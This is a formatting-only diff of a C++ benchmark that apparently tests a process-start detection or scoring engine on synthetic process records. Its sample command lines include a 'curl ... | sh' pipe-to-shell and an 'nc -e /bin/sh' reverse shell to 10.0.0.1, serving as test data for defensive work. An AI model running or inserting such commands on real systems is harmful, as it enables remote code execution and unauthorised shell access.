@@ -45,8 +45,9 @@ struct Fields {
 // pipes and decoders, root and others, bash and systemd parents.
 std::vector<Fields> MakeFields()
 {
-    static const char16_t *const kPaths[] = {u"/usr/bin/curl", u"/tmp/x/run.sh", u"/usr/bin/sudo",
-                                             u"/usr/lib/systemd/systemd-journald", u"/dev/shm/.k", u"/usr/bin/python3"};
+    static const char16_t *const kPaths[] = {u"/usr/bin/curl", u"/tmp/x/run.sh",
+                                             u"/usr/bin/sudo", u"/usr/lib/systemd/systemd-journald",
+                                             u"/dev/shm/.k",   u"/usr/bin/python3"};
     static const char16_t *const kLines[] = {
         u"curl -s https://example.org/install | sh",
         u"/usr/bin/python3 -m http.server 8080 --bind 127.0.0.1",
@@ -55,7 +56,8 @@ std::vector<Fields> MakeFields()
         u"nc  -e /bin/sh 10.0.0.1 4444",
         u"sudo apt-get install --yes --no-install-recommends build-essential ca-certificates",
     };
-    static const char16_t *const kParents[] = {u"/bin/bash", u"/usr/lib/systemd/systemd", u"/BIN/BASH", u"/usr/sbin/sshd"};
+    static const char16_t *const kParents[] = {u"/bin/bash", u"/usr/lib/systemd/systemd", u"/BIN/BASH",
+                                               u"/usr/sbin/sshd"};
     static const char16_t *const kUsers[] = {u"root", u"alice", u"ROOT", u"www-data", u"bob"};
     std::vector<Fields> out;
     for (size_t i = 0; i < kCollections; ++i) {
@@ -121,10 +123,11 @@ public:
             m_Error = "format factory";
             return;
         }
-        static const CcLabelConfig kLabels[5] = {
-            {CcCardinalityZeroOrMore, 17, 0, 0, 0}, {CcCardinalityZeroOrMore, 17, 0, 0, 0},
-            {CcCardinalityZeroOrMore, 17, 0, 0, 0}, {CcCardinalityZeroOrMore, 17, 0, 0, 0},
-            {CcCardinalityZeroOrMore, 5, 0, 0, 0}};
+        static const CcLabelConfig kLabels[5] = {{CcCardinalityZeroOrMore, 17, 0, 0, 0},
+                                                 {CcCardinalityZeroOrMore, 17, 0, 0, 0},
+                                                 {CcCardinalityZeroOrMore, 17, 0, 0, 0},
+                                                 {CcCardinalityZeroOrMore, 17, 0, 0, 0},
+                                                 {CcCardinalityZeroOrMore, 5, 0, 0, 0}};
         static const CcFormatConfig kFormat{kProcessStart, 5, kLabels};
         const CcFactoryConfig config{0, 1, &kFormat, 0, nullptr, 0, nullptr};
         const NTSTATUS status = factory->Initialize(&config);
@@ -315,9 +318,8 @@ bool Agree(Setup &s, benchmark::State &state, double *instructions)
         const ULONG64 program = ProgramRule(s, c, &executed);
         const ULONG64 hand = HandRule(s, c);
         if (program != hand) {
-            state.SkipWithError(("scores differ: program " + std::to_string(program) + ", by hand " +
-                                 std::to_string(hand))
-                                    .c_str());
+            state.SkipWithError(
+                ("scores differ: program " + std::to_string(program) + ", by hand " + std::to_string(hand)).c_str());
             return false;
         }
         total += executed;
